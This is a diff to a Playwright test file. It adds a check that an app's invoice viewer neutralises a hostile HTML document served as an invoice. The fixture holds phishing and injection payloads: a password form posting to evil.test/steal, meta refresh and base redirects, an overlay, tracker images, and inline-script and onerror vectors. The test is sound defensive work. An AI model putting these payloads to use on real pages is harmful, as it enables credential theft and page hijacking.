@@ -1,5 +1,6 @@
 import { test, expect, Page } from './support/fixtures';
 import { expectAccessible } from './support/axe';
+import { watchOutside } from './support/failures';
 import { LOTUS } from '../local-api/src/seed/invoices';
 
 const INVOICES = '/cus/payment/invoices/';
@@ -36,10 +37,10 @@ function viewerState(page: Page) {
   return page.evaluate(() => {
     const w = window as unknown as Record<string, unknown> & { closedRoots: ShadowRoot[] };
     const root = w.closedRoots[w.closedRoots.length - 1];
-    const host = document.querySelector('app-invoice-payment-detail-modal .document-box');
+    const host = document.querySelector('app-invoice-payment-detail-modal .document-view');
     return {
       roots: w.closedRoots.length,
-      reachable: host?.shadowRoot !== null,
+      reachable: !host || host.shadowRoot !== null || root?.host !== host,
       text: root?.textContent ?? '',
       metas: root?.querySelectorAll('meta').length ?? -1,
       scripts: root?.querySelectorAll('script').length ?? -1,
@@ -112,8 +113,36 @@ test.describe('invoices named by a notification', () => {
 const PARSED_HANDLER_REFUSED =
   /Executing inline event handler violates the following Content Security Policy/;
 
+/**
+ * A document that tries everything, written on one line with meta elements early: input, leaving
+ * the app, covering it, loading over http, another base address, running script.
+ */
+const HOSTILE_DOCUMENT = [
+  '<!DOCTYPE html><html><head><meta charset="utf-8"><title>Invoice HX-1</title>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">',
+  '<style>.hx-total { color: rgb(0, 128, 0); } ion-title { color: rgb(0, 128, 0); }',
+  '.hx-cover { position: fixed; inset: 0; z-index: 99999; background: white; }',
+  '#terms { position: relative; z-index: 100000; }',
+  ':host { position: fixed !important; inset: 0 !important; z-index: 99999 !important;',
+  ' transform: none !important; background: white !important; }',
+  '@import url(http://evil.test/a.css);</style>',
+  '<link rel="stylesheet" href="http://evil.test/b.css"></head><body>',
+  '<h1>Invoice HX-1</h1><p class="hx-total">Total due: SGD 12.00</p>',
+  '<form action="https://evil.test/steal" method="post"><p>Confirm your password</p>',
+  '<input type="password" name="pw"><button type="submit">Send</button></form>',
+  '<img src="http://evil.test/track.png" alt="tracker"><img src="https://pics.test/ok.png" alt="stamp">',
+  '<a href="https://elsewhere.test/terms" id="terms" target="_self">Our terms</a> ',
+  '<a href="/tabs/cart" id="cart">Cart</a><div class="hx-cover">Covered</div>',
+  '<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/x"></object>',
+  '<video src="http://evil.test/v.mp4" autoplay></video>',
+  '<svg><script>window.hostileRan=1</script></svg><img src="x" onerror="window.hostileRan=1">',
+  '<script>window.documentScriptRan=1</script><p>Thank you, Faith.</p></body></html>',
+].join('');
+
 test.describe('the documents', () => {
-  test.use({ expectedConsoleErrors: [new RegExp(PARSED_HANDLER_REFUSED)] });
+  test.use({
+    expectedConsoleErrors: [/violates the following Content Security Policy/],
+  });
   test.beforeEach(async ({ page, api }) => {
     await recordClosedRoots(page);
     await api.storeAccounts(page, ['faith@example.com']);
@@ -199,6 +228,93 @@ test.describe('the documents', () => {
 
     await page.getByRole('button', { name: 'Close' }).click();
     await expect(page.getByText('Invoice Details')).toHaveCount(0);
+  });
+
+  test('a hostile document on one line stays in its view: its link opens outside, nothing runs', async ({
+    page,
+    api,
+    context,
+  }) => {
+    await page.route(`**/cus/payment/invoices/${LOTUS.unpaid}/download/**`, (route) =>
+      route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_DOCUMENT }),
+    );
+    const { foreign, dialogs } = await watchOutside(context, page, api);
+
+    await page.goto(PAGE);
+    await row(page, 'LY-0103').evaluate((el) => (el as HTMLIonItemSlidingElement).open('end'));
+    await row(page, 'LY-0103').getByText('View Detail').click();
+    await expect(page.getByText('Invoice Details')).toBeVisible();
+    // All of it, past its meta elements.
+    await expect.poll(async () => (await viewerState(page)).text).toContain('Thank you, Faith.');
+    expect(await viewerState(page)).toMatchObject({
+      reachable: false,
+      metas: 0,
+      scripts: 0,
+      handlers: 0,
+      title: 'Invoice HX-1',
+      ran: [],
+    });
+    const inside = await page.evaluate(() => {
+      const roots = (window as unknown as { closedRoots: ShadowRoot[] }).closedRoots;
+      const root = roots[roots.length - 1];
+      const link = root.querySelector('a#terms');
+      return {
+        controls: root.querySelectorAll(
+          'form, input, button, textarea, select, iframe, object, embed, video, base, svg',
+        ).length,
+        formText: root.textContent?.includes('Confirm your password') ?? false,
+        tracker: root.querySelector('img[alt="tracker"]')?.getAttribute('src') ?? null,
+        stamp: root.querySelector('img[alt="stamp"]')?.getAttribute('src') ?? null,
+        inner: root.querySelector('a#cart')?.getAttribute('href') ?? null,
+        link: [link?.getAttribute('target'), link?.getAttribute('rel')],
+        // The document's own style sheet applies inside its view, and not outside it.
+        totalColour: getComputedStyle(root.querySelector('.hx-total')!).color,
+        appColour: getComputedStyle(document.querySelector('ion-title')!).color,
+      };
+    });
+    expect(inside).toMatchObject({
+      controls: 0,
+      formText: true,
+      tracker: null,
+      stamp: 'https://pics.test/ok.png',
+      inner: null,
+      link: ['_blank', 'noopener noreferrer'],
+      totalColour: 'rgb(0, 128, 0)',
+    });
+    expect(inside.appColour).not.toBe('rgb(0, 128, 0)');
+
+    // The document's full-screen cover stays inside its frame: the close button is still reached.
+    const close = page.locator('app-invoice-payment-detail-modal ion-header ion-button');
+    await expect(close.getByRole('button', { name: 'Close' })).toBeVisible();
+    const box = (await close.boundingBox())!;
+    const reached = await close.evaluate(
+      (button, [x, y]) => document.elementFromPoint(x, y)?.closest('ion-button') === button,
+      [box.x + box.width / 2, box.y + box.height / 2],
+    );
+    expect(reached).toBe(true);
+
+    // A tap on its link: a new window without an opener; the app stays where it was.
+    const link = await page.evaluateHandle(() => {
+      const roots = (window as unknown as { closedRoots: ShadowRoot[] }).closedRoots;
+      return roots[roots.length - 1].querySelector('a#terms') as HTMLElement;
+    });
+    const spot = (await link.asElement()!.boundingBox())!;
+    const [popup] = await Promise.all([
+      page.waitForEvent('popup'),
+      page.mouse.click(spot.x + spot.width / 2, spot.y + spot.height / 2),
+    ]);
+    await expect(popup.getByText('elsewhere')).toBeVisible();
+    expect(await popup.evaluate(() => window.opener)).toBeNull();
+    await popup.close();
+    await expect(page).toHaveURL(new RegExp(`${PAGE}$`));
+    await expect(page.getByText('Invoice Details')).toBeVisible();
+
+    expect(await page.evaluate(() => 'documentScriptRan' in window || 'hostileRan' in window)).toBe(
+      false,
+    );
+    expect(dialogs).toEqual([]);
+    expect(foreign.filter((u) => u.startsWith('http:'))).toEqual([]);
+    expect(foreign.filter((u) => u.includes('evil.test'))).toEqual([]);
   });
 
   test.describe(() => {
